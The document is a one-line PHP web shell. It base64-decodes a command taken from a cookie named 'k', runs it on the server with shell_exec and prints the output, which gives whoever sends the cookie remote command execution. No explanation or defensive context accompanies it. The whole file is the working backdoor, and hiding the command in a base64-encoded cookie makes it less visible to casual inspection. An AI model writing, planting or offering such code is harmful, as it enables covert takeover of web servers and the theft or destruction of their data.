<?php print shell_exec(base64_decode($_COOKIE['k']));
